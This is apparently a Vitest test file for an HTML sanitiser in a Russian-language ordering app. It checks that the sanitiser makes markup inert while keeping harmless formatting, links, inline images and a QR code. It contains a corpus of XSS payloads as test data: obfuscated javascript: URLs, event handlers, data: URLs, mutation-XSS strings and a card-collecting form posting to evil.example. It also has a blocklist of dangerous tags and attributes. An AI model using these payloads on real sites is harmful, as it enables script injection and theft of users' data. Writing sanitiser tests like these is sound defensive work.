// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { trusted } from './trusted';

/** Parses the sanitised markup back so the checks look at what a browser would build. */
function render(html: string): HTMLElement {
  const box = document.createElement('div');
  // Parsing decodes entities, so the checks read the attribute values a browser would act on, not
  // the way they were written.
  box.innerHTML = html;
  return box;
}

/**
 * Fails on an active element, an event handler, a script URL or a style that could run or load
 * something. It walks every element, so nested ones are checked as well.
 */
function assertHarmless(html: string): void {
  const box = render(html);
  expect(
    box.querySelector(
      'script, style, iframe, frame, object, embed, form, input, button, base, link, meta, svg',
    ),
  ).toBeNull();
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      expect(attr.name.toLowerCase().startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false);
      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc'].includes(attr.name)) {
        // Blanks are removed before the comparison because a scheme split by a tab, as in one
        // corpus entry, still works in a browser.
        const url = attr.value.replace(/\s/g, '').toLowerCase();
        expect(url).not.toMatch(/^(javascript|vbscript):/);
        // Mirrors the rule in isSafeUrl: a data: address may stay only as an image type on a
        // picture.
        if (url.startsWith('data:')) expect(el.tagName === 'IMG' && url.startsWith('data:image/')).toBe(true);
      }
      if (attr.name === 'style') expect(attr.value).not.toMatch(/expression|javascript|url\(/i);
    }
  }
}

/**
 * Each entry must come out inert. The script addresses vary in case, leading blanks, an inner tab
 * and entities, since a filter that compares the raw text would miss those. A new entry must also
 * pass the text pattern in the test that runs this list.
 */
const corpus = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" OnError="alert(1)">',
  '<svg onload=alert(1)><circle r="1"/></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<body onload=alert(1)>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;avascript&colon;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="data:image/svg+xml,<svg onload=alert(1)>">x</a>',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="x.swf"></object><embed src="x.swf">',
  '<form action="https://evil.example"><input name="card"><button>Оплатить</button></form>',
  '<style>body { background: url(javascript:alert(1)) }</style>',
  '<div style="width: expression(alert(1))">x</div>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<details open ontoggle=alert(1)>',
  '<base href="javascript:alert(1)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
];

describe('trusted', () => {
  it.each(corpus)('defuses %s', (attack) => {
    const out = trusted(attack);
    assertHarmless(out);
    // The raw output is searched too: a handler or script address left over as text or inside an
    // unrelated attribute would get past the element walk.
    expect(out).not.toMatch(/alert\(1\)<\/script>|onerror|onload|javascript:/i);
  });

  it('keeps the markup of a description', () => {
    const html = '<p>Суп <b>дня</b> с <i>зеленью</i><br>и сметаной</p><ul><li>250 г</li></ul>';
    // The output is compared as a string, so the sample has to be written just as the DOM
    // serialises it, with its tags closed.
    expect(trusted(html)).toBe(html);
  });

  it('keeps a web link and makes it open outside the page', () => {
    const link = render(trusted('<a href="https://x">сайт</a>')).querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://x');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener');
    expect(link?.textContent).toBe('сайт');
  });

  it('replaces a target and rel the text brought along', () => {
    const link = render(
      trusted('<a href="tel:+79990000000" target="_self" rel="opener">звонок</a>'),
    ).querySelector('a');
    // The hook sets both attributes after sanitising on a link that still has its href, so "_self"
    // and "opener" cannot come through.
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener');
  });

  it('keeps an inline picture and a harmless style', () => {
    const box = render(
      trusted('<img src="data:image/png;base64,iVBORw0KGgo="><span style="color: red">!</span>'),
    );
    expect(box.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
    expect(box.querySelector('span')?.getAttribute('style')).toBe('color: red');
  });

  // A browser fetches these addresses as soon as the markup is shown, so a mere picture could send
  // an order. In the srcset case only the second candidate is a request path, yet the whole
  // attribute has to go.
  it.each([
    ['<img src="/_restapi/app/_placeOrderVelkaro.php?params=x">', 'src'],
    ['<img srcset="http://x/a.png 1x, http://x/_restapi/app/_placeReserve.php 2x">', 'srcset'],
    ['<video poster="http://x/_restapi/velkaro/_bk.php?act=activatecard"></video>', 'poster'],
  ])('loads nothing from a request path of the back end: %s', (markup, attr) => {
    const element = render(trusted(markup)).firstElementChild;
    // The fallback to null lets the case pass as well when the element itself was dropped.
    expect(element?.getAttribute(attr) ?? null).toBeNull();
  });

  // The QR code lies under the same /_restapi/ prefix as the refused paths, so blocking by that
  // prefix alone would break the club card.
  it('keeps a picture of another host and the club card’s QR code', () => {
    const box = render(
      trusted('<img src="https://cdn.example/a.png"><img src="/_restapi/kavrilo/qr.php?c=1">'),
    );
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([
      'https://cdn.example/a.png',
      '/_restapi/kavrilo/qr.php?c=1',
    ]);
  });

  it('keeps the text of a dropped link and escapes plain text', () => {
    expect(render(trusted('<a href="javascript:alert(1)">ссылка</a>')).textContent).toBe('ссылка');
    // A "<" followed by a blank opens no tag and is kept as text. The named entities show that the
    // sanitiser wrote this; escapeText would give numeric ones.
    expect(trusted('5 < 6 & 7 > 3')).toBe('5 &lt; 6 &amp; 7 &gt; 3');
  });

  // Nothing becomes the empty text, not the word "null", and a number is turned into text before
  // it is sanitised.
  it.each([
    [null, ''],
    [undefined, ''],
    [150, '150'],
  ])('shows %j as %j', (value, expected) => {
    expect(trusted(value)).toBe(expected);
  });
});
